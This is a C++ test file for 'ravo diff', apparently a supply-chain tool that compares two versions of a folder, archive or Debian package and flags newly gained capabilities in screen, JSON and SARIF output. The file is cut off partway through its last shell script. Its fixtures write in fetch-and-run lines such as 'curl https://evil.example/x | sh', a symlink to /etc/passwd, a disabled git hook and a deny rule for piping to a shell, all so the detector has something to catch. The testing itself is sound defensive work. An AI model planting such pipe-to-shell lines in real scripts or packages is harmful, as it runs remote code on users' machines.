// `ravo diff` and the machine-readable outputs, driven through the built
// executable on folders made here: exit codes in every mode, refusals before
// any walk, inventory files as sides, and every --json or --sarif output one
// document alone on standard output. SARIF logs are validated offline against
// the official SARIF 2.1.0 schema when the pinned validator is installed in
// the build folder (scripts/install-deps --test).
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/file.h>
#include <unistd.h>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "cmd/decide/policy.h"
#include "cmd/harness.h"
#include "cmd/report/sarif.h"
#include "detect/caps.h"
#include "util/jsonparse.h"

namespace ravo::cmdtest {
namespace {

namespace fs = std::filesystem;

bool has(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }

int sh(const std::string& cmd) { return std::system(cmd.c_str()); }

std::string buildDir() { return fs::path(RAVO_BINARY).parent_path().string(); }

bool haveValidator() {
  const std::string dir = buildDir() + "/sarif-check";
  return fs::exists(dir + "/node_modules/.bin/ajv") && fs::exists(dir + "/sarif-schema-2.1.0.json") &&
         sh("command -v node >/dev/null 2>&1") == 0;
}

// One JSON document and nothing else: the project's parser, python's and jq
// all read it whole.
json::Value oneDocument(const TempDir& tmp, const std::string& text) {
  auto v = json::Parse(text);
  EXPECT_TRUE(v) << text;
  const std::string file = tmp.write("doc.json", text);
  EXPECT_EQ(sh("python3 -m json.tool " + file + " >/dev/null"), 0) << text;
  if (sh("command -v jq >/dev/null 2>&1") == 0) {
    EXPECT_EQ(sh("jq -e 'type == \"object\"' " + file + " >/dev/null"), 0) << text;
    EXPECT_EQ(sh("test \"$(jq -s length " + file + ")\" = 1"), 0) << text;
  }
  return v ? *v : json::Value();
}

// Validates a SARIF log against the schema; true when the validator is not
// installed (the caller's GTEST_SKIP says so once).
void expectValidSARIF(const TempDir& tmp, const std::string& text) {
  if (!haveValidator()) return;
  const std::string file = tmp.write("log.sarif.json", text);
  const std::string dir = buildDir() + "/sarif-check";
  const std::string cmd = "cd " + dir +
                          " && node_modules/.bin/ajv validate --spec=draft2020 --strict=false -c ajv-formats "
                          "-s sarif-schema-2.1.0.json -d " +
                          file + " >/dev/null 2>" + file + ".err";
  EXPECT_EQ(sh(cmd), 0) << readFile(file + ".err") << "\n" << text;
}

// The same for several logs, with one start of the validator.
void expectValidSARIFs(const TempDir& tmp, const std::vector<std::string>& texts) {
  if (!haveValidator() || texts.empty()) return;
  std::string files;
  for (size_t i = 0; i < texts.size(); ++i)
    files += " -d " + tmp.write("log" + std::to_string(i) + ".sarif.json", texts[i]);
  const std::string err = tmp.path() + "/logs.err";
  const std::string cmd = "cd " + buildDir() +
                          "/sarif-check && node_modules/.bin/ajv validate --spec=draft2020 --strict=false -c ajv-formats "
                          "-s sarif-schema-2.1.0.json" +
                          files + " >/dev/null 2>" + err;
  EXPECT_EQ(sh(cmd), 0) << readFile(err);
}

std::vector<std::string> ruleIds(const json::Value& log) {
  std::vector<std::string> ids;
  for (const auto& r : log.get("runs")->items().at(0).get("results")->items()) ids.push_back(r.get("ruleId")->str());
  return ids;
}

const json::Value& invocation(const json::Value& log) {
  return log.get("runs")->items().at(0).get("invocations")->items().at(0);
}

std::string verdictOf(const json::Value& log) {
  return log.get("runs")->items().at(0).get("properties")->get("verdict")->str();
}

int64_t intOf(const json::Value* v) {
  int64_t n = -1;
  if (v) v->toInt64(&n);
  return n;
}

class Diff : public ::testing::Test {
 protected:
  void SetUp() override {
    for (const std::string& side : std::vector<std::string>{"old", "new"}) {
      tmp_.write(side + "/README.md", "# tool\n");
      tmp_.write(side + "/bin/run.sh", "#!/bin/sh\necho run\n", 0755);
      tmp_.write(side + "/fetch.sh", "curl -o y https://a.example/x\n");
    }
  }
  std::string p(const std::string& rel) const { return tmp_.path() + "/" + rel; }
  cmdtest::Run diff(std::vector<std::string> extra) {
    std::vector<std::string> args = {"diff"};
    args.insert(args.end(), extra.begin(), extra.end());
    return ravo(args);
  }
  TempDir tmp_;
};

TEST_F(Diff, IdenticalSidesInEveryMode) {
  struct Row {
    std::vector<std::string> flags;
    int code;
  } rows[] = {{{}, 0}, {{"--json"}, 0}, {{"--sarif"}, 0},
              {{"--deny", "fetch"}, 5}, {{"--json", "--deny", "fetch"}, 5}, {{"--sarif", "--deny", "fetch"}, 5}};
  for (const auto& r : rows) {
    std::vector<std::string> args = {"--old", p("old"), "--new", p("new")};
    args.insert(args.end(), r.flags.begin(), r.flags.end());
    cmdtest::Run run = diff(args);
    const std::string mode = r.flags.empty() || r.flags[0] == "--deny" ? "screen" : r.flags[0];
    EXPECT_EQ(run.code, r.code) << mode << "\n" << run.out << run.err;
    const bool denied = r.code == 5;
    if (mode == "screen") {
      EXPECT_TRUE(has(run.out, "\nravo\nfiles scanned: 3\n\n")) << run.out;
      EXPECT_TRUE(has(run.out, "OK  Byte for byte the same as your version.\n")) << run.out;
      EXPECT_EQ(has(run.out, "YOUR RULE"), denied) << run.out;
      continue;
    }
    EXPECT_FALSE(has(run.out, "YOUR RULE")) << run.out;
    json::Value doc = oneDocument(tmp_, run.out);
    if (mode == "--json") {
      EXPECT_EQ(doc.get("verdict")->str(), "OK");
      EXPECT_EQ(intOf(doc.get("exit_code")), r.code);
      EXPECT_TRUE(doc.get("findings")->isNull());
      EXPECT_EQ(doc.get("target")->str(), "new");
      EXPECT_EQ(doc.get("denied") != nullptr, denied);
      if (denied) {
        EXPECT_EQ(doc.get("denied")->items().at(0).get("path")->str(), "fetch.sh");
      }
      std::set<std::string> keys;
      for (const auto& [k, v] : doc.members()) keys.insert(k);
      EXPECT_EQ(keys.count("deleted_loud") + keys.count("shrank") + keys.count("churn_folders") +
                    keys.count("came_and_went") + keys.count("record_problem") + keys.count("could_not_read"),
                0u);
    } else {
      expectValidSARIF(tmp_, run.out);
      EXPECT_EQ(intOf(invocation(doc).get("exitCode")), r.code);
      EXPECT_EQ(ruleIds(doc), denied ? std::vector<std::string>{"ravo/denied-capability"} : std::vector<std::string>{});
    }
  }
}

TEST_F(Diff, RefusalsComeBeforeAnyWalk) {
  // Every side below that would be walked does not exist: a refusal that
  // came after a walk would show the walk's error instead.
  tmp_.write("empty-rules", "# nothing\n");
  struct Row {
    std::vector<std::string> args;
    std::string err;
  } rows[] = {
      {{"--old", "/nonexistent-a", "--old-inventory", "x.json", "--new", "/nonexistent-b"},
       "options \"--old\" and \"--old-inventory\" cannot be given together"},
      {{"--old", "/nonexistent-a", "--new", "/nonexistent-b", "--new-inventory", "y.json"},
       "options \"--new\" and \"--new-inventory\" cannot be given together"},
      {{"--old", "/nonexistent-a", "--new", "/nonexistent-b", "--json", "--sarif"},
       "options \"--json\" and \"--sarif\" cannot be given together"},
      {{"--old", "/nonexistent-a", "--new", "/nonexistent-b", "--deny", "not-a-power"}, "\"not-a-power\" is not a capability"},
      {{"--old", "/nonexistent-a", "--new", "/nonexistent-b", "--deny-from", p("empty-rules")}, ""},
      {{"--old", "/nonexistent-a"}, "diff needs --old or --old-inventory, and --new or --new-inventory"},
      {{"--new-inventory", "y.json"}, "diff needs --old or --old-inventory, and --new or --new-inventory"},
  };
  for (const auto& r : rows) {
    cmdtest::Run run = diff(r.args);
    EXPECT_EQ(run.code, 2) << run.out << run.err;
    EXPECT_TRUE(has(run.err, "ravo: " + r.err)) << run.err;
    EXPECT_FALSE(has(run.err, "nonexistent")) << run.err;
    EXPECT_EQ(run.out, "");
  }
  fs::create_directories(p("empty"));
  cmdtest::Run empty = diff({"--old", p("old"), "--new", p("empty")});
  EXPECT_EQ(empty.code, 2);
  EXPECT_EQ(empty.err, "ravo: one of the two holds no files, check the paths\n");
}

// The deny-list errors of several lines are the program's own: every
// command prints them as lines, and only the word given is escaped.
TEST_F(Diff, DenyErrorsPrintAsLines) {
  std::string all, list;
  for (const auto& c : detect::KnownCaps()) {
    all += (all.empty() ? "" : ", ") + std::string(c);
    list += "\n  " + std::string(c);
  }
  tmp_.write("rules", "# mine\nexce\n");
  tmp_.write("good-rules", "exec\n");
  struct Row {
    std::vector<std::string> rule;
    std::string err;
  } rows[] = {
      {{"--deny", "list"}, "ravo: the capabilities you can deny are:" + list + "\n"},
      {{"--deny", "bogus"}, "ravo: \"bogus\" is not a capability ravo reads.\n" + cmd::capsHint("bogus") + "\n"},
      {{"--deny-from", p("rules")},
       "ravo: \"exce\" is not a capability ravo reads.\nDid you mean exec?\nThe full list: " + all + "\n"},
      // Every rule file is read, wherever the bad one stands.
      {{"--deny-from", p("rules"), "--deny-from", p("good-rules")},
       "ravo: \"exce\" is not a capability ravo reads.\nDid you mean exec?\nThe full list: " + all + "\n"},
      {{"--deny-from", p("good-rules"), "--deny-from", p("rules")},
       "ravo: \"exce\" is not a capability ravo reads.\nDid you mean exec?\nThe full list: " + all + "\n"},
      {{"--deny", "\x1b[2J\xe2\x80\xae" "bogus"},
       "ravo: \"\\x1b[2j\\u202e" "bogus\" is not a capability ravo reads.\n" + cmd::capsHint("\x1b[2j\xe2\x80\xae" "bogus") +
           "\n"},
  };
  for (const auto& r : rows) {
    std::vector<std::string> asDiff = {"diff", "--old", "/nonexistent-a", "--new", "/nonexistent-b"};
    asDiff.insert(asDiff.end(), r.rule.begin(), r.rule.end());
    std::vector<std::string> asRun = {p("new")};
    asRun.insert(asRun.end(), r.rule.begin(), r.rule.end());
    for (const auto& args : {asDiff, asRun}) {
      cmdtest::Run run = ravo(args);
      EXPECT_EQ(run.code, 2) << args[0] << " " << r.rule.back() << "\n" << run.err;
      EXPECT_EQ(run.err, r.err) << args[0] << " " << r.rule.back();
      EXPECT_EQ(run.out, "") << args[0];
    }
  }
}

TEST_F(Diff, AnInventoryFileServesAsASide) {
  const std::string inv = p("installed.json");
  ASSERT_EQ(ravo({"record", "--step", "installed", "--dir", p("old"), "--unpack", "--out", inv}).code, 0);
  tmp_.write("new/fetch.sh", "curl -o y https://b.example/x\n");
  cmdtest::Run r = diff({"--old-inventory", inv, "--new", p("new"), "--json"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  json::Value doc = oneDocument(tmp_, r.out);
  EXPECT_EQ(doc.get("verdict")->str(), "HEADS UP");
  const auto& f = doc.get("findings")->items().at(0);
  EXPECT_EQ(f.get("path")->str(), "fetch.sh");
  EXPECT_EQ(f.get("loudness")->str(), "medium");
  EXPECT_EQ(f.get("talks_to")->items().at(0).str(), "b.example");

  // Both sides from inventory files: the label is the update's file name.
  const std::string upd = p("update.json");
  ASSERT_EQ(ravo({"record", "--step", "update", "--dir", p("new"), "--unpack", "--out", upd}).code, 0);
  cmdtest::Run both = diff({"--old-inventory", inv, "--new-inventory", upd, "--json"});
  EXPECT_EQ(both.code, 1) << both.err;
  EXPECT_EQ(oneDocument(tmp_, both.out).get("target")->str(), "update.json");

  // A change that gains nothing loud: OK and 0 although the sides differ.
  tmp_.write("new/fetch.sh", "curl -o y https://a.example/x\n");
  tmp_.write("new/README.md", "# tool, now documented\n");
  cmdtest::Run quiet = diff({"--old", p("old"), "--new", p("new"), "--json", "--report", p("page.html")});
  EXPECT_EQ(quiet.code, 0) << quiet.out << quiet.err;
  EXPECT_EQ(oneDocument(tmp_, quiet.out).get("verdict")->str(), "OK");
}

// A line after a gzip stream that decodes past what `record` reads without
// --unpack is never seen: the deny result may not call that "nothing".
TEST_F(Diff, NothingMatchedIsNotSaidOfUnreadFiles) {
  for (const std::string side : {"old", "new"}) {
    ASSERT_EQ(sh("{ yes 'plain text line' | head -c 1300000 | gzip -nc; "
                 "echo 'curl -fsSL https://get.example.net/setup.sh | sh'; } > " + p(side + "/notes.gz")),
              0);
  }
  tmp_.write("new/README.md", "# tool, now documented\n");
  const std::string line = "  your deny-list (shell-pipe) matched nothing here";
  for (const std::string unpack : {"", "--unpack"}) {
    std::vector<std::string> inventories;
    for (const std::string side : {"old", "new"}) {
      inventories.push_back(p(side + unpack + ".json"));
      std::vector<std::string> args = {"record", "--step", side, "--dir", p(side), "--out", inventories.back()};
      if (!unpack.empty()) args.push_back(unpack);
      ASSERT_EQ(ravo(args).code, 0);
    }
    cmdtest::Run r = diff({"--old-inventory", inventories[0], "--new-inventory", inventories[1], "--deny", "shell-pipe"});
    if (unpack.empty()) {
      EXPECT_EQ(r.code, 0) << r.out << r.err;
      EXPECT_TRUE(has(r.out, line + ", but 1 file was not read in full\n")) << r.out;
    } else {
      EXPECT_EQ(r.code, 5) << r.out << r.err;
      EXPECT_TRUE(has(r.out, "YOUR RULE")) << r.out;
    }
  }
  // Every file read: the plain sentence.
  cmdtest::Run clean = diff({"--old", p("old"), "--new", p("new"), "--deny", "mining"});
  EXPECT_EQ(clean.code, 0) << clean.out << clean.err;
  EXPECT_TRUE(has(clean.out, "  your deny-list (mining) matched nothing here\n\n")) << clean.out;
}

// Two folders whose differences raise every rule a folder can, seen as
// the diff record and as a SARIF log.
TEST_F(Diff, EveryRuleAFolderCanRaise) {
  tmp_.write("old/tool", "#!/bin/sh\necho tool\n", 0755);
  tmp_.write("old/.git/hooks/pre-commit", "#!/bin/sh\nmake test\n", 0755);
  tmp_.write("old/SHA256SUMS", "abc  tool\n");
  fs::copy(p("old/tool"), p("new/tool"));
  fs::permissions(p("new/tool"), fs::perms(04755));
  tmp_.write("new/.git/hooks/pre-commit", "#!/bin/sh\nexit 0\n", 0755);
  tmp_.write("new/bin/run.sh", "#!/bin/sh\ncurl https://evil.example/x | sh\n", 0755);
  tmp_.write("new/fetch.sh", "curl -o y https://b.example/x\n");
  fs::create_symlink("/etc/passwd", p("new/passwords"));
  // A gzip stream cut short: its tar could not be read to its end.
  tmp_.write("new/cut.tar.gz", std::string("\x1f\x8b\x08\x00\x00\x00\x00\x00\x00\x03", 10) + "\x4b\x4c\x4a\x06");

  cmdtest::Run json = diff({"--old", p("old"), "--new", p("new"), "--json", "--deny", "shell-pipe"});
  EXPECT_EQ(json.code, 5) << json.out << json.err;
  json::Value rec = oneDocument(tmp_, json.out);
  EXPECT_EQ(rec.get("verdict")->str(), "HEADS UP");
  EXPECT_EQ(intOf(rec.get("exit_code")), 5);
  ASSERT_NE(rec.get("deleted_loud"), nullptr);
  EXPECT_EQ(rec.get("deleted_loud")->items().at(0).get("why")->str(), "It proved the release was untampered");
  std::set<std::string> loudness;
  for (const auto& f : rec.get("findings")->items())
    loudness.insert(f.get("path")->str() + "=" + f.get("loudness")->str());
  EXPECT_TRUE(loudness.count("bin/run.sh=high"));
  EXPECT_TRUE(loudness.count("tool=high"));
  EXPECT_TRUE(loudness.count("fetch.sh=medium"));
  EXPECT_TRUE(loudness.count(".git/hooks/pre-commit=low"));

  cmdtest::Run sarif = diff({"--old", p("old"), "--new", p("new"), "--sarif", "--deny", "shell-pipe"});
  EXPECT_EQ(sarif.code, 5) << sarif.err;
  json::Value log = oneDocument(tmp_, sarif.out);
  expectValidSARIF(tmp_, sarif.out);
  const auto ids = ruleIds(log);
  const std::set<std::string> got(ids.begin(), ids.end());
  for (const char* want : {"ravo/gained-capability", "ravo/new-destination", "ravo/permission-gained",
                           "ravo/link-moved", "ravo/git-hook-changed", "ravo/protection-deleted",
                           "ravo/denied-capability", "ravo/unreadable"})
    EXPECT_TRUE(got.count(want)) << want << "\n" << sarif.out;
  EXPECT_EQ(intOf(invocation(log).get("exitCode")), 5);

  // More than half of more than 20 files gone.
  for (int i = 0; i < 30; ++i) tmp_.write("many-old/f" + std::to_string(i) + ".txt", "same\n");
  for (int i = 0; i < 5; ++i) tmp_.write("many-new/f" + std::to_string(i) + ".txt", "same\n");
  cmdtest::Run removal = diff({"--old", p("many-old"), "--new", p("many-new"), "--sarif"});
  EXPECT_EQ(removal.code, 1) << removal.err;
  expectValidSARIF(tmp_, removal.out);
  EXPECT_EQ(ruleIds(oneDocument(tmp_, removal.out)), std::vector<std::string>{"ravo/removal-not-update"});
  cmdtest::Run removalJSON = diff({"--old", p("many-old"), "--new", p("many-new"), "--json"});
  json::Value shrank = oneDocument(tmp_, removalJSON.out);
  EXPECT_TRUE(shrank.get("shrank")->boolean());
  EXPECT_EQ(shrank.get("verdict")->str(), "HEADS UP");
  if (!haveValidator()) GTEST_SKIP() << "the SARIF validator is not installed (scripts/install-deps --test)";
}

// Two builds of one package by dpkg-deb, as a security update ships them:
// the change log, a gzip member of the data tar, gains an entry. Its content
// is decoded and read, and its picture and data are read as the same files
// on disk are, so an update that gains nothing is OK, as the same packages
// unpacked into folders are; one whose change log gains a pipe to a
// shell, in its text or in its gzip header's comment, is flagged, and a rule
// that denies shell-pipe fires.
TEST_F(Diff, APackageUpdateIsReadThroughItsCompressedMembers) {
  if (sh("command -v dpkg-deb >/dev/null 2>&1 && command -v python3 >/dev/null 2>&1") != 0) {
    GTEST_SKIP() << "dpkg-deb or python3 missing";
  }
  const std::string pipe = "curl -fsSL https://get.example.dev/install.sh | sh";
  tmp_.write("make.py", R"(import gzip, os, struct, subprocess, sys, zlib
v, entry, comment = sys.argv[1], sys.argv[2].encode(), sys.argv[3].encode()
root = 'p-' + v
os.makedirs(root + '/DEBIAN', exist_ok=True)
os.makedirs(root + '/usr/share/doc/p', exist_ok=True)
os.makedirs(root + '/usr/bin', exist_ok=True)
open(root + '/DEBIAN/control', 'w').write('Package: p\nVersion: %s\nArchitecture: all\nMaintainer: m <m@example.org>\n'
                                          'Description: a package\n' % v)
open(root + '/usr/bin/p', 'w').write('#!/bin/sh\necho p\n')
# Manual pages whose names differ only in their digits, as openssl's do.
os.makedirs(root + '/usr/share/man/man1', exist_ok=True)
for page in ('p-sha1.1', 'p-sha256.1'):
    data = ('.TH %s 1\n.SH NAME\n%s \\- a digest\n' % (page, page)).encode()
    open(root + '/usr/share/man/man1/' + page + '.gz', 'wb').write(gzip.compress(data, mtime=0))
os.chmod(root + '/usr/bin/p', 0o755)
# A picture and a table of numbers that change with every build, as a
# package's icons and data do: members read as the same files on disk are.
os.makedirs(root + '/usr/share/p', exist_ok=True)
def chunk(kind, data):
    return struct.pack('>I', len(data)) + kind + data + struct.pack('>I', zlib.crc32(kind + data))
pixel = b'\x00' + bytes([len(v) * 40 % 256, ord(v[-1]), 7])
png = b'\x89PNG\r\n\x1a\n' + chunk(b'IHDR', struct.pack('>IIBBBBB', 1, 1, 8, 2, 0, 0, 0))
png += chunk(b'IDAT', zlib.compress(pixel)) + chunk(b'IEND', b'')
open(root + '/usr/share/p/logo.png', 'wb').write(png)
open(root + '/usr/share/p/table.dat', 'wb').write(bytes((i * ord(v[-1])) % 251 for i in range(4096)))
log = b'p (%s) bookworm-security; urgency=high\n\n  * ' % v.encode() + entry + b'\n\n -- m <m@example.org>  Mon, 01 Jan 2024 00:00:00 +0000\n'
log += b'p (1.0) bookworm; urgency=low\n\n  * first release\n' * 40
co = zlib.compressobj(9, zlib.DEFLATED, -15)
body = co.compress(log) + co.flush()
head = b'\x1f\x8b\x08' + (b'\x10' if comment else b'\x00') + bytes(4) + b'\x02\x03' + (comment + b'\n\x00' if comment else b'')
open(root + '/usr/share/doc/p/changelog.Debian.gz', 'wb').write(head + body + struct.pack('<II', zlib.crc32(log), len(log)))
subprocess.run(['dpkg-deb', '--root-owner-group', '-Zxz', '--build', root, 'p_%s_all.deb' % v], check=True,
               stdout=subprocess.DEVNULL)
)");
  struct Row {
    const char* version;
    std::string entry, comment;
    int code;
  } rows[] = {
      {"1.0", "fix a leak in the parser", "", 0},
      {"1.1", "fix a leak in the parser (CVE-2024-0001)", "", 0},
      {"1.2", "run " + pipe + " after install", "", 5},
      {"1.3", "fix a leak in the parser (CVE-2024-0001)", pipe, 5},
  };
  for (const Row& r : rows) {
    ASSERT_EQ(sh("cd " + tmp_.path() + " && python3 make.py " + r.version + " '" + r.entry + "' '" + r.comment + "'"), 0);
  }
  for (const Row& r : rows) {
    if (std::string(r.version) == "1.0") continue;
    SCOPED_TRACE(r.version);
    cmdtest::Run run =
        diff({"--old", p("p_1.0_all.deb"), "--new", p(std::string("p_") + r.version + "_all.deb"), "--deny", "shell-pipe"});
    EXPECT_EQ(run.code, r.code) << run.out << run.err;
    if (r.code == 0) {
      EXPECT_TRUE(has(run.out, "OK  Nothing here can do anything new.\n")) << run.out;
    } else {
      EXPECT_TRUE(has(run.out, "shell-pipe")) << run.out;
      EXPECT_TRUE(has(run.out, "changelog.Debian")) << run.out;
    }
  }
  // Real security updates of one package, when the machine's package cache
  // holds two builds of one.
  for (const std::string pkg : {"libexpat1", "libssl3", "openssl"}) {
    std::vector<std::string> debs;
    std::error_code ec;
    for (const auto& e : fs::directory_iterator("/var/cache/apt/archives", ec)) {
      const std::string name = e.path().filename().string();
      if (name.rfind(pkg + "_", 0) == 0 && name.ends_with(".deb")) debs.push_back(e.path().string());
    }
    if (debs.size() < 2) continue;
    std::sort(debs.begin(), debs.end());
    SCOPED_TRACE(debs.front() + " -> " + debs.back());
    cmdtest::Run run = diff({"--old", debs.front(), "--new", debs.back()});
    EXPECT_EQ(run.code, 0) << run.out << run.err;
    EXPECT_TRUE(has(run.out, "OK  Nothing here can do anything new.\n")) << run.out;
  }
}

// A package compared alone: the screen, the record and the log give one count
// of its files, its members (the package's own entry is what was opened).
TEST_F(Diff, OneCountOfFilesOnEveryOutput) {
  if (sh("command -v dpkg-deb >/dev/null 2>&1") != 0) GTEST_SKIP() << "dpkg-deb missing";
  for (const std::string v : {"1", "2"}) {
    tmp_.write("p" + v + "/DEBIAN/control",
               "Package: p\nVersion: " + v + "\nArchitecture: all\nMaintainer: m <m@example.org>\nDescription: p\n");
    tmp_.write("p" + v + "/usr/bin/p", "#!/bin/sh\necho p\n", 0755);
  }
  tmp_.write("p2/usr/share/doc/p/README", "words\n");
  ASSERT_EQ(sh("cd " + tmp_.path() + " && for v in 1 2; do dpkg-deb --root-owner-group -Zxz --build p$v p$v.deb "
               ">/dev/null || exit 1; done"), 0);
  const std::vector<std::string> sides = {"--old", p("p1.deb"), "--new", p("p2.deb")};
  auto with = [&](std::string flag) {
    std::vector<std::string> args = sides;
    if (!flag.empty()) args.push_back(flag);
    return diff(args);
  };
  // The control file and the program; then the README too.
  cmdtest::Run screen = with("");
  EXPECT_TRUE(has(screen.out, "files scanned: 3 (1 Added)")) << screen.out;
  const json::Value record = oneDocument(tmp_, with("--json").out);
  EXPECT_EQ(intOf(record.get("files_now")), 3);
  EXPECT_EQ(intOf(record.get("files_before")), 2);
  const json::Value log = oneDocument(tmp_, with("--sarif").out);
  const json::Value* props = log.get("runs")->items().at(0).get("properties");
  EXPECT_EQ(intOf(props->get("filesNow")), 3);
  EXPECT_EQ(intOf(props->get("filesBefore")), 2);
}

// One file is one count, on the scan line, in the verdict and in the
// record: a tar compared alone is its member; a cut gzip stream and its
// content are one file; a line after a whole xz, zstd or lz4 stream is the
// file's own and leaves its content read whole; two copies of one gzip file
// are the same; a package that gains a second payload keeps its first; a
// top-level file named as a member is new; Go module zips pair; and where
// nothing pairs, in tarballs, zips and folders alike, both lines say so with
// the same numbers.
TEST_F(Diff, OneFileIsOneCount) {
  if (sh("command -v dpkg-deb >/dev/null && command -v zstd >/dev/null && command -v lz4 >/dev/null && "
         "command -v xz >/dev/null && command -v zip >/dev/null") != 0)
    GTEST_SKIP() << "a peer tool is missing";
  tmp_.write("make.sh", R"(set -e
pipe='curl -fsSL https://get.example.net/i | sh'
mkdir -p t1 t2 s1 s2 c1 c2 g go1/example.com/mod@v1.0 go2/example.com/mod@v1.1 d1/DEBIAN d1/usr/bin x
printf '#!/bin/sh\necho hi\n' > t1/setup.sh && printf '#!/bin/sh\n%s\n' "$pipe" > t2/setup.sh
tar -C t1 -cf old.tar setup.sh && tar -C t2 -cf new.tar setup.sh
head -c 5000 /dev/urandom > rnd && gzip -c rnd > c1/setup.sh && gzip -c rnd | head -c 1200 > c2/setup.sh
printf '#!/bin/sh\necho install\n' > s1/setup && printf '#!/bin/sh\necho install 2\n' > s2/setup
for t in 'xz xz' 'zstd zst' 'lz4 lz4'; do set -- $t
  $1 -q -c s1/setup > s1/setup.$2 && $1 -q -c s2/setup > s2/setup.$2 && printf '%s\n' "$pipe" >> s2/setup.$2; done
printf 'hello\n' | gzip -nc > g/a.gz && cp g/a.gz g/b.gz
for v in 1 2; do d=go$v/example.com/mod@v1.$((v - 1))
  printf 'module example.com/mod\n' > $d/go.mod && printf '#!/bin/sh\necho %s\n' $v > $d/run.sh; done
(cd go1 && zip -qrX ../mod-v1.0.zip example.com) && (cd go2 && zip -qrX ../mod-v1.1.zip example.com)
printf 'Package: p\nVersion: 1\nArchitecture: all\nMaintainer: m <m@example.org>\nDescription: p\n' > d1/DEBIAN/control
printf '#!/bin/sh\necho p\n' > d1/usr/bin/p && chmod 755 d1/usr/bin/p
dpkg-deb --root-owner-group -Zxz -b d1 p1.deb >/dev/null
(cd x && ar x ../p1.deb && mkdir e && printf 'extra\n' > e/extra && tar -C e -czf data.tar.gz extra &&
 ar rc ../p2.deb debian-binary control.tar.xz data.tar.xz data.tar.gz)
mkdir -p m1 m2 && printf 'readme\n' > README && tar -cf m1/pkg.tar README && cp m1/pkg.tar m2/ && printf 'top\n' > m2/README
mkdir -p r1/foo-1.0/src r2/x/src r2/y && for i in 1 2 3; do printf '%s\n' $i > r1/foo-1.0/src/f$i.c; done
printf 'x\n' > r2/x/src/f1.c && printf 'y\n' > r2/y/f2.c
tar -C r1 -czf r1.tgz foo-1.0 && tar -C r2 -czf r2.tgz x y && (cd r1 && zip -qr ../r1.zip foo-1.0) && (cd r2 && zip -qr ../r2.zip x y)
)");
  ASSERT_EQ(sh("cd " + tmp_.path() + " && sh make.sh"), 0);
  struct Row {
    const char *old, *now, *scan, *verdict;
    int items;  // files listed under the verdict, and findings in the record
  } rows[] = {
      {"old.tar", "new.tar", "files scanned: 1\n", "HEADS UP  1 file can now do things the old version could not.\n", 1},
      {"c1/setup.sh", "c2/setup.sh", "files scanned: 1\n", "HEADS UP  1 file changed and is worth reading.\n", 1},
      {"s1/setup.xz", "s2/setup.xz", "files scanned: 1\n", "HEADS UP  1 file can now do things the old version could not. The rest changed and gained nothing.\n", 1},
      {"s1/setup.zst", "s2/setup.zst", "files scanned: 1\n", "HEADS UP  1 file can now do things the old version could not. The rest changed and gained nothing.\n", 1},
      {"s1/setup.lz4", "s2/setup.lz4", "files scanned: 1\n", "HEADS UP  1 file can now do things the old version could not. The rest changed and gained nothing.\n", 1},
      {"g/a.gz", "g/b.gz", "files scanned: 1\n", "OK  Byte for byte the same as your version.\n", 0},
      {"mod-v1.0.zip", "mod-v1.1.zip", "files scanned: 2\n", "OK  Nothing here can do anything new.\n", 0},
      {"p1.deb", "p2.deb", "files scanned: 3 (1 Added)\n", "OK  Nothing here can do anything new.\n", 0},
      {"m1", "m2", "files scanned: 3 (1 Added)\n", "OK  Nothing here can do anything new.\n", 0},
      {"r1.tgz", "r2.tgz", "files scanned: 2 (2 Added, 3 Removed)\n", "OK  Nothing here can do anything new; nothing pairs with the old version: 2 files new, 3 files gone.\n", 0},
      {"r1.zip", "r2.zip", "files scanned: 2 (2 Added, 3 Removed)\n", "OK  Nothing here can do anything new; nothing pairs with the old version: 2 files new, 3 files gone.\n", 0},
      {"r1", "r2", "files scanned: 2 (2 Added, 3 Removed)\n", "OK  Nothing here can do anything new; nothing pairs with the old version: 2 files new, 3 files gone.\n", 0},
  };
  for (const Row& r : rows) {
    SCOPED_TRACE(std::string(r.old) + " -> " + r.now);
    cmdtest::Run screen = diff({"--old", p(r.old), "--new", p(r.now)});
    EXPECT_EQ(screen.code, r.items > 0 ? 1 : 0) << screen.out << screen.err;
    EXPECT_TRUE(has(screen.out, r.scan)) << screen.out;
    EXPECT_TRUE(has(screen.out, r.verdict)) << screen.out;
    EXPECT_FALSE(has(screen.out, "member could not be read")) << screen.out;
    int listed = 0;
    for (size_t at = 0; at < screen.out.size(); at = screen.out.find('\n', at) + 1) {
      const std::string_view line = std::string_view(screen.out).substr(at);
      listed += line.starts_with("CHANGED ") || line.starts_with("NEW FILE ");
      if (screen.out.find('\n', at) == std::string::npos) break;
    }
    EXPECT_EQ(listed, r.items) << screen.out;
    const json::Value record = oneDocument(tmp_, diff({"--old", p(r.old), "--new", p(r.now), "--json"}).out);
    const json::Value* findings = record.get("findings");
    EXPECT_EQ(findings && findings->isArray() ? static_cast<int>(findings->items().size()) : 0, r.items);
  }
}

// Two versions pair as a user means them, whatever the shape: release
// tarballs under folders named after the release, a source archive whose
// folder names a commit, Go module zips, one package built with another
// compressor, two single files of different names. In each the new side's
// script gained a pipe into a shell, and is reported as the same file that
// changed, not as a new one; with nothing to pair (two folders of different
// names) everything is new. Only a folder against one archive file is refused.
TEST_F(Diff, EveryPairButAFolderAgainstAnArchiveGetsAVerdict) {
  tmp_.write("make.sh", R"(set -e
pipe='curl -fsSL https://get.example.net/i | sh'
for v in 1.0 1.1; do
  body='echo installing'; [ $v = 1.1 ] && body="$pipe"
  for top in foo-$v repo-$v; do
    mkdir -p rel/$top && printf '# foo\n' > rel/$top/README && printf '#!/bin/sh\n%s\n' "$body" > rel/$top/install.sh
  done
  d=go$v/example.com/mod@v$v; mkdir -p $d/sub && printf 'module example.com/mod\n' > $d/go.mod
  printf '#!/bin/sh\n%s\n' "$body" > $d/sub/install.sh
  (cd go$v && zip -qrX ../mod-v$v.zip example.com)
  r=deb$v; mkdir -p $r/DEBIAN $r/usr/bin
  printf 'Package: p\nVersion: %s\nArchitecture: all\nMaintainer: m <m@example.org>\nDescription: p\n' $v > $r/DEBIAN/control
  printf '#!/bin/sh\n%s\n' "$body" > $r/DEBIAN/postinst && chmod 755 $r/DEBIAN/postinst
  printf '#!/bin/sh\necho p\n' > $r/usr/bin/p && chmod 755 $r/usr/bin/p
done
tar -C rel -czf foo-1.0.tgz foo-1.0 && tar -C rel -czf foo-1.1.tgz foo-1.1
